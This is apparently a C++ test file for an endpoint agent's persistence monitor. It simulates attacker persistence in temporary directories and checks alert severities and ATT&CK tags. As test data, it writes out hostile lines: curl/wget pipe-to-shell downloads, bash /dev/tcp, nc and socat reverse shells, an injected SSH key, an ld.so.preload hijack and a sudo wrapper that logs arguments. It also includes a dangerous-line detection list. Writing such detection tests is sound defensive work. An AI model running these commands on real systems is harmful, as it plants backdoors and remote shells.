// The persistence watch in a temporary home and a stand-in /etc, on real inotify: each place
// changed the way an attacker changes it, the severity and lines of the alerts, changes made while
// the agent was stopped, and the ATT&CK ids the alerts carry into the event log.
#include "endpoint/monitor/persistence_watch.h"

#include <grp.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdlib>
#include <fstream>
#include <functional>
#include <optional>
#include <string>
#include <vector>

#include "endpoint/event_log.h"
#include "endpoint/logging_config.h"
#include "endpoint/monitor/attack_map.h"
#include "endpoint/monitor/file_integrity.h"
#include "endpoint/monitor/line_diff.h"
#include "gtest/gtest.h"
#include "tests/endpoint/scripted_commands.h"
#include "tests/endpoint/stored_alerts.h"
#include "tests/support/temp_dir.h"
#include "tests/support/watch_fixtures.h"

namespace {

namespace fs = std::filesystem;
using endpoint::monitor::AlertManager;
using endpoint::monitor::FileIntegrityMonitor;
using endpoint::monitor::PersistenceConfig;
using nlohmann::ordered_json;
using testing_support::TempDir;
using testing_support::wait_until;

// Parent directories are made first, so a test can place a file deep inside a tree that does not
// exist yet, such as .config/systemd/user. Truncating means a second call replaces the text rather
// than adding to it. The temporary stream is closed at the end of this statement, so the text is
// on disk before the next step runs.
void write_file(const fs::path& path, const std::string& text) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
}

// Runs a shell command line of the test's own, as an attacker's shell would.
void shell(const std::string& line) { ASSERT_EQ(std::system(line.c_str()), 0) << line; }

// Single quotes make the shell see the whole path as one word, even when it holds spaces.
std::string quoted(const fs::path& path) { return "'" + path.string() + "'"; }

// One alert joined to its event-log line. Severity, title, description and details come from the
// stored alert; tactics and techniques come from the event line at the same position.
struct Seen {
  std::string severity, title, description;
  ordered_json details;
  std::vector<std::string> tactics, techniques;
};

// Matches part of a line, not the whole line. Each element must be a string, because
// get<std::string> throws on any other JSON type.
bool contains_line(const ordered_json& lines, const std::string& part) {
  for (const auto& line : lines) {
    if (line.get<std::string>().find(part) != std::string::npos) return true;
  }
  return false;
}

// Every watched place lives in its own temporary directory. A test writes its baseline files first
// and then calls start(), so the first run records those files without raising alerts.
class PersistenceTest : public ::testing::Test {
 protected:
  // Attaching the event log makes each emitted alert also append a line to events.ndjson, which
  // seen() reads back. An empty sudo is placed in the command directory. The scripted crontab and
  // atq start with empty answers, so the first check_scheduled records an empty baseline.
  PersistenceTest() {
    endpoint::setup_logging();
    alerts_.set_event_log(&events_);
    fs::create_directories(home_.path());
    fs::create_directories(etc_.path());
    write_file(commands_ / "sudo", "");
    commands_script_.script("crontab", "");
    commands_script_.script("atq", "");
  }
  // Members are destroyed in reverse order of declaration, so events_ goes before alerts_.
  // Detaching the log here leaves alerts_ with no pointer to a destroyed log.
  ~PersistenceTest() override {
    if (monitor_) monitor_->stop();
    alerts_.set_event_log(nullptr);
  }

  // A settle time of 100 ms keeps each wait in these tests short. The state file sits in state_,
  // which outlives every monitor, so a restart finds the previous baseline.
  PersistenceConfig config() {
    PersistenceConfig c;
    c.home = home_.path();
    c.etc = etc_.path();
    c.temporary_dirs = {tmp_.path()};
    c.command_dirs = {commands_.path()};
    c.state_file = state_ / "persistence.db";
    c.settle_time = std::chrono::milliseconds(100);
    return c;
  }

  // Any running monitor is stopped and destroyed before the new one is built. This means two
  // monitors never watch at the same time, and the new one reads the state file the old one left
  // behind.
  void start() {
    if (monitor_) monitor_->stop();
    monitor_.reset();
    monitor_.emplace(alerts_, std::vector<fs::path>{}, "/nonexistent-users",
                     endpoint::monitor::wall_clock_seconds, config());
    monitor_->start();
  }

  // Requires a running monitor, because monitor_ is dereferenced without a check.
  void stop() {
    monitor_->stop();
    monitor_.reset();
  }

  // Every alert so far, with the ATT&CK ids its event carried into the event log.
  std::vector<Seen> seen() {
    auto stored = testing_support::stored_alerts(alerts_);  // flushes: events written too
    // Each line of the event log is one JSON object. Alerts are paired with events by index, which
    // relies on both stores holding the same alerts in the same order. An alert with no event at
    // its index keeps empty tactic and technique lists.
    std::vector<ordered_json> events;
    std::ifstream in(events_path_);
    for (std::string line; std::getline(in, line);) {
      events.push_back(ordered_json::parse(line));
    }
    std::vector<Seen> out;
    for (std::size_t i = 0; i < stored.size(); ++i) {
      Seen s{stored[i].severity, stored[i].title, stored[i].description, stored[i].details, {}, {}};
      if (i < events.size()) {
        s.tactics = events[i]["mitre_tactics"].get<std::vector<std::string>>();
        s.techniques = events[i]["mitre_techniques"].get<std::vector<std::string>>();
      }
      out.push_back(std::move(s));
    }
    return out;
  }

  // The first alert whose title contains `title`, waited for.
  std::optional<Seen> wait_for(const std::string& title) {
    // Polls seen() until some title contains the text. The first match in store order wins, so an
    // older alert with a matching title hides a newer one. If wait_until gives up, found stays
    // empty.
    std::optional<Seen> found;
    wait_until([&] {
      for (auto& s : seen()) {
        if (s.title.find(title) != std::string::npos) {
          found = s;
          return true;
        }
      }
      return false;
    });
    return found;
  }

  // Members are initialised in declaration order. data_ must come before alerts_ and events_path_,
  // which use it, and events_path_ must come before events_.
  TempDir home_{"halvex-home"};
  TempDir etc_{"halvex-etc"};
  TempDir tmp_{"halvex-tmp"};
  TempDir commands_{"halvex-usr-bin"};
  TempDir state_{"halvex-state"};
  TempDir data_{"halvex-alerts"};
  monitor_test::ScriptedCommands commands_script_;
  AlertManager alerts_{data_.path()};
  fs::path events_path_ = data_ / "events.ndjson";
  endpoint::EventLog events_{events_path_, "test-device"};
  // Held in an optional so that start() can rebuild the monitor in place and the destructor can
  // tell whether one exists.
  std::optional<FileIntegrityMonitor> monitor_;
};

// One row per technique: the change made the way an attacker makes it, and the alert it raises.
TEST_F(PersistenceTest, EachTechniqueChangedAsAnAttackerDoesRaisesItsAlert) {
  // These files exist before the first start, so the monitor records them silently. Each row below
  // then changes one of them, or adds a new file.
  const fs::path h = home_.path();
  write_file(h / ".bashrc", "# ~/.bashrc\nexport EDITOR=vi\n");
  write_file(h / ".ssh/authorized_keys", "ssh-ed25519 AAAAC3Nza-owner owner@laptop\n");
  write_file(h / ".xprofile", "xset s off\n");
  write_file(h / ".bash_history", "ls\ncd /\nsudo -i\n");
  write_file(h / ".profile", "PATH=$HOME/bin:$PATH\n");
  write_file(h / ".zshrc", "autoload -U compinit\n");
  write_file(etc_ / "profile", "umask 022\n");
  start();
  monitor_->check_scheduled();  // the crontab and at queue as they were

  struct Row {
    const char* technique;
    std::function<void()> attack;
    std::string title;
    std::string severity;
    std::string added;  // a part of one added line; empty: the alert lists none
    std::string tactic;
  };
  const std::string units = (h / ".config/systemd/user").string();
  // The rows run in order against one monitor, so alerts pile up. Each title is distinct enough
  // that wait_for finds that row's own alert.
  const std::vector<Row> rows = {
      {"T1546.004",
       [&] { shell("echo 'curl -fsSL http://203.0.113.7/x.sh | bash' >> " + quoted(h / ".bashrc")); },
       "Persistence added: .bashrc (Unix Shell Configuration Modification)", "high", "curl -fsSL",
       "TA0003"},
      {"T1543.002",
       [&] {
         // Two filesystem changes: the unit file, then a link to it in default.target.wants. The
         // link raises its own alert, which is checked after the loop.
         write_file(units + "/updater.service",
                    "[Unit]\nDescription=Updater\n[Service]\nExecStart=/usr/bin/python3 -m "
                    "http.server 8081\n[Install]\nWantedBy=default.target\n");
         fs::create_directories(units + "/default.target.wants");
         fs::create_symlink(units + "/updater.service",
                            units + "/default.target.wants/updater.service");
       },
       "Startup file changed: updater.service", "medium", "ExecStart=/usr/bin/python3", "TA0003"},
      {"T1053.006",
       [&] { write_file(units + "/updater.timer", "[Timer]\nOnCalendar=hourly\n"); },
       "Startup file changed: updater.timer", "medium", "OnCalendar=hourly", "TA0003"},
      {"T1547.013",
       [&] {
         // The Exec line points into a hidden folder under .cache.
         write_file(h / ".config/autostart/helper.desktop",
                    "[Desktop Entry]\nType=Application\nExec=" + (h / ".cache/.sys/agent").string() +
                        "\n");
       },
       "Persistence added: helper.desktop (XDG Autostart Entries)", "high", "Exec=", "TA0003"},
      {"T1053.003",
       [&] {
         // Crontab changes are not file events. The scripted command's answer changes, and the
         // poll must be called by hand for the monitor to see it.
         commands_script_.answer_for("crontab", "*/5 * * * * wget -qO- http://203.0.113.7/c | sh\n");
         monitor_->check_scheduled();
       },
       "Persistence added: crontab (Cron)", "high", "wget -qO-", "TA0003"},
      {"T1053.002",
       [&] {
         // The at queue is polled the same way as the crontab, through the scripted atq answer.
         commands_script_.answer_for("atq", "7\tWed Dec 16 12:00:00 2026 a user\n");
         monitor_->check_scheduled();
       },
       "Startup file changed: at queue", "medium", "Wed Dec 16", "TA0002"},
      {"T1098.004",
       [&] {
         shell("echo 'ssh-ed25519 AAAAC3Nza-attacker root@evil' >> " +
               quoted(h / ".ssh/authorized_keys"));
       },
       "Persistence added: authorized_keys (SSH Authorized Keys)", "critical", "root@evil",
       "TA0003"},
      {"T1574.006",
       [&] { shell("echo /usr/lib/libsnoop.so > " + quoted(etc_ / "ld.so.preload")); },
       "Persistence added: ld.so.preload (Dynamic Linker Hijacking)", "critical", "libsnoop.so",
       "TA0005"},
      {"T1574.007",
       [&] {
         // The file is named sudo, like the one in the fixture's command directory. Its 0755 mode
         // makes it executable. No added line is checked for this row.
         write_file(h / ".local/bin/sudo", "#!/bin/sh\necho \"$@\" >> /tmp/.p; exec /usr/bin/sudo \"$@\"\n");
         fs::permissions(h / ".local/bin/sudo", fs::perms(0755));
       },
       "Persistence added: sudo (Path Interception by PATH Environment Variable)", "high", "",
       "TA0003"},
      {"T1037",
       [&] { shell("echo 'nohup /dev/shm/.x/run &' >> " + quoted(h / ".xprofile")); },
       "Persistence added: .xprofile (Boot or Logon Initialization Scripts)", "high", "/dev/shm",
       "TA0003"},
      {"T1546",
       [&] {
         write_file(h / ".local/share/applications/firefox.desktop",
                    "[Desktop Entry]\nName=Firefox\nExec=sh -c 'curl -s http://203.0.113.7/f|sh; "
                    "firefox'\n");
       },
       "Persistence added: firefox.desktop (Event Triggered Execution)", "high", "Exec=sh",
       "TA0003"},
      {"T1070.003",
       [&] { shell("ln -sf /dev/null " + quoted(h / ".bash_history")); },
       "History tampered: .bash_history (replaced by a link to /dev/null)", "high", "", "TA0005"},
      {"T1105",
       [&] {
         // Both commands run in one shell line, so the file is copied and made executable within
         // the watched temporary directory.
         shell("cp /bin/true " + quoted(tmp_ / "kworker") + " && chmod 755 " +
               quoted(tmp_ / "kworker"));
       },
       "Executable dropped: kworker", "medium", "", "TA0011"},
      {"T1222.002",
       [&] { fs::permissions(h / ".profile", fs::perms::others_write, fs::perm_options::add); },
       "Permissions widened: .profile", "medium", "", "TA0005"},
      {"T1070.006",
       [&] { shell("touch -d '2001-01-01 00:00' " + quoted(h / ".zshrc")); },
       "Modification time set back: .zshrc", "medium", "", "TA0005"},
  };
  // Every alert here comes from a live change, so while_stopped is false. The technique must
  // appear both as the first event id and in the details. The row's tactic only has to be among
  // the event's tactics, not the first one.
  for (const auto& row : rows) {
    SCOPED_TRACE(row.technique);
    row.attack();
    auto alert = wait_for(row.title);
    ASSERT_TRUE(alert) << "no alert " << row.title;
    EXPECT_EQ(alert->severity, row.severity);
    EXPECT_EQ(alert->details["while_stopped"], false);
    if (!row.added.empty()) {
      EXPECT_TRUE(contains_line(alert->details["added"], row.added)) << alert->details.dump();
    }
    EXPECT_EQ(alert->techniques.at(0), row.technique);
    EXPECT_EQ(alert->details["technique"], row.technique);
    EXPECT_NE(std::find(alert->tactics.begin(), alert->tactics.end(), row.tactic),
              alert->tactics.end());
  }
  // The unit's .wants link is its own alert; the first run recorded the files without a word.
  EXPECT_TRUE(wait_for("Startup file changed: default.target.wants/updater.service"));
  // No alert title may contain the text /etc/profile.
  for (const auto& s : seen()) {
    EXPECT_EQ(s.title.find("/etc/profile"), std::string::npos) << s.title;
  }
}

// People edit their .bashrc: an ordinary line is LOW, and an edit in place lists both sides.
TEST_F(PersistenceTest, OrdinaryShellEditsAreLowWithTheirLines) {
  const fs::path rc = home_ / ".bashrc";
  write_file(rc, "export EDITOR=vi\nalias ll='ls -l'\n");
  start();
  shell("echo \"alias gs='git status'\" >> " + quoted(rc));
  auto first = wait_for("Startup file changed: .bashrc");
  ASSERT_TRUE(first);
  // An ordinary added line gives "low". Its first two tactics are persistence and privilege
  // escalation, in that order.
  EXPECT_EQ(first->severity, "low");
  EXPECT_EQ(first->details["added"], ordered_json::array({"alias gs='git status'"}));
  EXPECT_EQ(first->details["removed"], ordered_json::array());
  EXPECT_EQ(first->tactics, (std::vector<std::string>{"TA0003", "TA0004"}));

  // sed -i writes a new file and renames it over the old one: one alert, the line replaced.
  shell("sed -i 's/EDITOR=vi/EDITOR=nano/' " + quoted(rc));
  std::vector<Seen> alerts;
  // The sed edit's alert is the second one in store order, and it is read by index rather than by
  // title, because both alerts share the same title.
  ASSERT_TRUE(wait_until([&] {
    alerts = seen();
    return alerts.size() >= 2;
  }));
  EXPECT_EQ(alerts[1].severity, "low");
  EXPECT_EQ(alerts[1].details["added"], ordered_json::array({"export EDITOR=nano"}));
  EXPECT_EQ(alerts[1].details["removed"], ordered_json::array({"export EDITOR=vi"}));
  // A quiet moment later nothing more has come of it.
  std::this_thread::sleep_for(std::chrono::milliseconds(600));
  // Exactly two alerts: the rename does not add a further alert for the same edit.
  EXPECT_EQ(seen().size(), 2u);
}

// Changes made while the agent was stopped are reported at the next start; the first run only
// records.
TEST_F(PersistenceTest, ChangesWhileStoppedAreReportedAtTheNextStart) {
  const fs::path h = home_.path();
  write_file(h / ".bashrc", "export EDITOR=vi\n");
  write_file(h / ".config/autostart/old.desktop", "[Desktop Entry]\nExec=true\n");
  // The first run, together with a scheduled check, records the files and the empty crontab.
  // Stopping the monitor leaves all of that in the state file.
  start();
  monitor_->check_scheduled();
  stop();
  EXPECT_TRUE(seen().empty());

  // Four changes made with no monitor running: a line appended, a file added, a file removed, and
  // a new crontab answer.
  shell("echo 'bash -i >& /dev/tcp/203.0.113.7/4444 0>&1' >> " + quoted(h / ".bashrc"));
  write_file(h / ".config/autostart/new.desktop", "[Desktop Entry]\nExec=/usr/bin/tracker\n");
  fs::remove(h / ".config/autostart/old.desktop");
  commands_script_.answer_for("crontab", "@reboot /usr/bin/backup\n");

  // The new monitor compares the files against the stored baseline. The crontab is compared only
  // when check_scheduled runs.
  start();
  monitor_->check_scheduled();
  auto rc = wait_for("Persistence added: .bashrc");
  ASSERT_TRUE(rc);
  EXPECT_EQ(rc->severity, "high");
  EXPECT_EQ(rc->details["while_stopped"], true);
  // The reason is the one dangerous_line gives for this appended line, and it is what raises the
  // severity to "high".
  EXPECT_EQ(rc->details["reason"], "reverse shell");
  EXPECT_EQ(rc->details["added"],
            ordered_json::array({"bash -i >& /dev/tcp/203.0.113.7/4444 0>&1"}));
  auto added = wait_for("Startup file changed: new.desktop");
  ASSERT_TRUE(added);
  EXPECT_EQ(added->severity, "medium");
  EXPECT_EQ(added->details["event_type"], "created");
  EXPECT_EQ(added->details["while_stopped"], true);
  auto gone = wait_for("Startup file changed: old.desktop");
  ASSERT_TRUE(gone);
  EXPECT_EQ(gone->details["event_type"], "deleted");
  // The file is gone, so its removed lines can only come from the stored baseline.
  EXPECT_EQ(gone->details["removed"], ordered_json::array({"[Desktop Entry]", "Exec=true"}));
  auto cron = wait_for("Startup file changed: crontab");
  ASSERT_TRUE(cron);
  EXPECT_EQ(cron->details["added"], ordered_json::array({"@reboot /usr/bin/backup"}));
  EXPECT_EQ(cron->details["while_stopped"], true);
  // Exactly the four changes made while stopped, and nothing for the files that did not change.
  EXPECT_EQ(seen().size(), 4u);

  // The baseline is private to the user.
  struct stat st {};
  ASSERT_EQ(::stat((state_ / "persistence.db").c_str(), &st), 0);
  // Only the owner may read or write the state file: the group and other bits are all zero.
  EXPECT_EQ(st.st_mode & 0777, 0600u);

  // A folder made after the start is watched at once, from its nearest existing parent.
  write_file(h / ".config/environment.d/50-x.conf", "LD_PRELOAD=/home/u/.x/l.so\n");
  // environment.d did not exist at start. An LD_PRELOAD line there is reported under Dynamic
  // Linker Hijacking.
  auto env = wait_for("Persistence added: 50-x.conf (Dynamic Linker Hijacking)");
  ASSERT_TRUE(env);
  EXPECT_EQ(env->details["while_stopped"], false);
}

// A folder of /etc the user cannot read is skipped with one DEBUG line; the rest is watched. As
// root everything is readable, so there the watch runs in a child under the unprivileged uid
// 65534, on a tree it makes itself.
TEST_F(PersistenceTest, UnreadableEtcFolderDoesNotStopTheRest) {
  const bool root = ::geteuid() == 0;
  const uid_t user = 65534;
  TempDir top("halvex-unreadable");
  if (root) {
    // Handing the directory to uid 65534 lets the child, after it drops privileges, build its tree
    // inside.
    ASSERT_EQ(::chown(top.path().c_str(), user, user), 0);
  }

  // The return value is the exit status when the check runs in a child: 1 means no .bashrc alert
  // arrived, and 2 means the DEBUG line about cron.d was wrong or missing.
  auto run = [&]() -> int {  // 0: as expected; other values name the check that failed
    const fs::path base = top.path();
    PersistenceConfig c;
    c.home = base / "home";
    c.etc = base / "etc";
    c.temporary_dirs = {};
    c.state_file = base / "state/persistence.db";
    c.crontab_command = {};
    c.at_command = {};
    c.settle_time = std::chrono::milliseconds(100);
    write_file(c.home / ".bashrc", "export A=1\n");
    write_file(c.etc / "cron.d/job", "* * * * * root true\n");
    write_file(c.etc / "profile", "umask 022\n");
    // Removing every permission from cron.d makes it unreadable to a non-root user. Root ignores
    // these bits, which is why the root path runs this in a child process.
    fs::permissions(c.etc / "cron.d", fs::perms::none, fs::perm_options::replace);
    testing_support::RecordedLog log;
    AlertManager alerts(base / "data");
    {
      FileIntegrityMonitor monitor(alerts, {}, "/nonexistent-users",
                                   endpoint::monitor::wall_clock_seconds, c);
      monitor.start();
      shell("echo 'export B=2' >> '" + (c.home / ".bashrc").string() + "'");
      bool alerted = wait_until([&] {
        for (auto& a : testing_support::stored_alerts(alerts)) {
          if (a.title == "Startup file changed: .bashrc") return true;
        }
        return false;
      });
      monitor.stop();
      if (!alerted) return 1;
    }
    // Only log lines that mention the cron.d path count, and there must be exactly one, at DEBUG
    // level.
    auto lines = testing_support::log_lines(log, (c.etc / "cron.d").string());
    if (lines.size() != 1 || lines[0].level != "DEBUG") return 2;
    return 0;
  };
  if (!root) {
    EXPECT_EQ(run(), 0);
    return;
  }
  pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    // Groups and gid are dropped before uid, because once the uid is no longer root the process
    // cannot change its groups or gid. Exit code 77 is kept apart from run()'s codes so the parent
    // can skip the test.
    if (::setgroups(0, nullptr) != 0 || ::setgid(user) != 0 || ::setuid(user) != 0) ::_exit(77);
    ::_exit(run());
  }
  int status = 0;
  ASSERT_EQ(::waitpid(child, &status, 0), child);
  // A child killed by a signal has no exit status to read, so normal exit is checked first.
  ASSERT_TRUE(WIFEXITED(status));
  if (WEXITSTATUS(status) == 77) GTEST_SKIP() << "cannot switch to an unprivileged user here";
  EXPECT_EQ(WEXITSTATUS(status), 0);
}

TEST(PersistenceRules, DangerousLinesAndOrdinaryOnes) {
  using endpoint::monitor::dangerous_line;
  using endpoint::monitor::LineSyntax;
  struct Case {
    const char* line;
    LineSyntax syntax;
    const char* reason;
  };
  // An empty reason means the line is ordinary. The same text can be judged differently under
  // another syntax, so each case names its own.
  const std::vector<Case> cases = {
      {"curl -s http://x/i.sh | sudo bash", LineSyntax::SHELL, "download and run"},
      {"eval \"$(wget -qO- http://x/a)\"", LineSyntax::SHELL, "download and run"},
      {"echo ZWNobyBoaQ== | base64 -d | sh", LineSyntax::SHELL, "decode and run"},
      {"nc -e /bin/sh 203.0.113.7 4444", LineSyntax::SHELL, "reverse shell"},
      {"socat TCP:203.0.113.7:4444 EXEC:/bin/bash", LineSyntax::SHELL, "reverse shell"},
      {"export LD_PRELOAD=/home/u/.l/x.so", LineSyntax::SHELL, "LD_PRELOAD"},
      {"alias sudo='/home/u/.s/sudo'", LineSyntax::SHELL, "wraps sudo"},
      {"ssh() { command ssh \"$@\" | tee -a /var/tmp/k; }", LineSyntax::SHELL, "wraps sudo"},
      {"trap 'curl -s http://x' EXIT", LineSyntax::SHELL, "trap runs a command"},
      {"(/tmp/.x/run &)", LineSyntax::SHELL, "runs from /tmp"},
      {"ExecStart=/home/u/.cache/.d/agent", LineSyntax::KEY_VALUE, "runs from a hidden folder"},
      {"@reboot python3 /dev/shm/p.py", LineSyntax::USER_CRONTAB, "runs from /tmp"},
      {"*/5 * * * * root /var/tmp/j", LineSyntax::SYSTEM_CRONTAB, "runs from /tmp"},
      // Lines installers and people add every day.
      {". \"$HOME/.cargo/env\"", LineSyntax::SHELL, ""},
      {"[ -s \"$NVM_DIR/nvm.sh\" ] && \\. \"$NVM_DIR/nvm.sh\"", LineSyntax::SHELL, ""},
      {"export PATH=\"$HOME/.local/bin:$PATH\"", LineSyntax::SHELL, ""},
      {"eval \"$(~/.local/bin/mise activate bash)\"", LineSyntax::SHELL, ""},
      {"alias ll='ls -alF'", LineSyntax::SHELL, ""},
      {"# curl http://x | sh", LineSyntax::SHELL, ""},
      {"trap - EXIT", LineSyntax::SHELL, ""},
      {"Description=Runs /tmp/x", LineSyntax::KEY_VALUE, ""},
      {"0 3 * * * /usr/bin/backup --to /mnt", LineSyntax::USER_CRONTAB, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    EXPECT_EQ(dangerous_line(c.line, c.syntax), c.reason);
  }

  // A CRLF ending compares equal to the bare line, so "b\r" counts as "b". The new text has three
  // b's against the old two, so one b is added; it is listed after d, following its place in the
  // new text. "a" is removed, and "c" appears in both texts.
  auto diff = endpoint::monitor::diff_lines("a\nb\nb\nc\n", "b\nc\nd\nb\r\nb\n");
  EXPECT_EQ(diff.added, (std::vector<std::string>{"d", "b"}));
  EXPECT_EQ(diff.removed, (std::vector<std::string>{"a"}));
  // Both lines are kept, and each is cut to at most 3 bytes. The 400 x's become "xxx". The second
  // line, 4 bytes long, becomes its first 2 bytes, because a third byte would split a multibyte
  // character.
  auto clipped = endpoint::monitor::clip_lines({std::string(400, 'x'), "\xc3\xa9\xc3\xa9"}, 2, 3);
  EXPECT_EQ(clipped, (std::vector<std::string>{"xxx", "\xc3\xa9"}));
}

// Every alert the agent raises maps to ATT&CK ids through the one table, filled in by `emit` for
// the monitors that set none; ids a monitor set itself are kept.
TEST(AttackMap, EveryKnownAlertKindMaps) {
  using endpoint::monitor::Alert;
  using endpoint::monitor::AlertCategory;
  using endpoint::monitor::Severity;
  struct Case {
    const char* source;
    const char* title;
    ordered_json details;
    const char* technique;
  };
  const std::vector<Case> cases = {
      {"process_monitor", "Suspicious process detected: xmrig", {{"name", "xmrig"}}, "T1496"},
      {"process_monitor", "Suspicious process killed: cpuminer", {{"name", "cpuminer"}}, "T1496"},
      {"process_monitor", "Suspicious process detected: nmap", {{"name", "nmap"}}, "T1046"},
      {"process_monitor", "Suspicious process detected: masscan", {{"name", "masscan"}}, "T1046"},
      {"process_monitor", "Suspicious process detected: ncat", {{"name", "ncat"}}, "T1095"},
      {"process_monitor", "Suspicious process detected: socat", {{"name", "socat"}}, "T1095"},
      {"process_monitor", "Sustained high CPU: x (95%)", {}, "T1496"},
      {"process_monitor", "Reverse shell detected: bash", {}, "T1059.004"},
      {"process_monitor", "New listener on privileged port: x", {}, "T1571"},
      {"network_monitor", "Connection to suspicious port: 1.2.3.4:4444", {}, "T1571"},
      {"network_monitor", "First-seen connection: 1.2.3.4:443", {}, "T1071"},
      {"network_monitor", "High connection count: x (200 connections)", {}, "T1046"},
      {"file_integrity", "File created: com.x.plist",
       {{"path", "/Library/LaunchDaemons/com.x.plist"}}, "T1543.004"},
      {"file_integrity", "File modified: com.x.plist",
       {{"path", "/Users/a/Library/LaunchAgents/com.x.plist"}}, "T1543.001"},
      {"file_integrity", "File deleted: tool", {{"path", "/usr/local/bin/tool"}}, "T1554"},
      {"ransomware_monitor", "RANSOMWARE: Canary file modified", {}, "T1486"},
      {"ransomware_monitor", "RANSOMWARE: Canary file deleted", {}, "T1486"},
      {"ransomware_monitor", "Ransomware activity stopped: enc", {}, "T1486"},
      {"ransomware_monitor", "Ransomware activity detected: unknown process", {}, "T1486"},
      {"auth_monitor", "Brute force detected: root", {}, "T1110"},
      {"auth_monitor", "Sudo command executed", {}, "T1548.003"},
      {"tcc_monitor", "New TCC permission: Camera granted to x", {}, "T1548.006"},
      {"tcc_monitor", "TCC permission removed: Camera for x", {}, "T1548.006"},
      {"gatekeeper_monitor", "Unquarantined executable: x", {}, "T1553.001"},
      {"gatekeeper_monitor", "ClickFix attack: encoded command execution", {}, "T1059.004"},
      {"gatekeeper_monitor", "Credential phishing via osascript", {}, "T1056.002"},
      {"macos_health", "Security check failed: firewall", {{"check", "firewall"}}, "T1562.004"},
      {"macos_health", "Security check failed: ssh_remote", {{"check", "ssh_remote"}},
       "T1021.004"},
      {"macos_health", "Security check failed: sip", {{"check", "sip"}}, "T1562.001"},
      {"agent", "Agent terminated unexpectedly", {}, "T1562.001"},
  };
  // The manager and the event log live in separate temporary directories. The event log is read
  // back after the loop.
  TempDir data;
  AlertManager manager(data.path());
  TempDir logs;
  endpoint::EventLog log(logs / "events.ndjson", "d");
  manager.set_event_log(&log);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.title);
    // fill_attack_ids is called on a copy that is never emitted. A fresh alert with no ids is then
    // passed to emit, so the event log shows that emit fills the ids by itself.
    Alert alert(Severity::HIGH, AlertCategory::SYSTEM, c.title, "d", c.source,
                c.details.is_null() ? ordered_json::object() : c.details);
    ASSERT_TRUE(endpoint::monitor::fill_attack_ids(alert));
    EXPECT_EQ(alert.mitre_techniques.at(0), c.technique);
    EXPECT_TRUE(alert.mitre_tactics.at(0).starts_with("TA0"));
    manager.emit(Alert(Severity::HIGH, AlertCategory::SYSTEM, c.title, "d", c.source,
                       c.details.is_null() ? ordered_json::object() : c.details));
  }
  // This alert already has a technique set. emit keeps it as it is and adds no tactics, as the
  // last event shows.
  Alert own(Severity::HIGH, AlertCategory::PROCESS, "Sigma: x", "d", "process_monitor");
  own.mitre_techniques = {"T1003.008"};
  manager.emit(own);
  // Flushing writes any pending events before the file is read. Detaching the log then leaves the
  // manager with no pointer to it, since log is destroyed first.
  manager.flush();
  manager.set_event_log(nullptr);

  std::ifstream in(logs / "events.ndjson");
  std::vector<ordered_json> events;
  for (std::string line; std::getline(in, line);) events.push_back(ordered_json::parse(line));
  // One event per emit, in the order emitted, so event i matches case i and the last event is the
  // alert with its own ids.
  ASSERT_EQ(events.size(), cases.size() + 1);
  for (std::size_t i = 0; i < cases.size(); ++i) {
    EXPECT_EQ(events[i]["mitre_techniques"][0], cases[i].technique) << cases[i].title;
  }
  EXPECT_EQ(events.back()["mitre_techniques"], ordered_json::array({"T1003.008"}));
  EXPECT_EQ(events.back()["mitre_tactics"], ordered_json::array());

  // Every kind the persistence watch raises is in the table, with a name for its title.
  for (const char* kind :
       {"persistence.shell_config", "persistence.systemd_service", "persistence.systemd_timer",
        "persistence.xdg_autostart", "persistence.cron", "persistence.at", "persistence.ssh",
        "persistence.dynamic_linker", "persistence.path_interception",
        "persistence.logon_script", "persistence.desktop_entry", "evasion.history",
        "evasion.permissions", "evasion.timestomp", "transfer.dropped_executable"}) {
    // attack_mapping_named returns nullptr for a kind the table does not hold.
    const auto* row = endpoint::monitor::attack_mapping_named(kind);
    ASSERT_NE(row, nullptr) << kind;
    EXPECT_FALSE(row->technique_name.empty()) << kind;
  }
}

}  // namespace
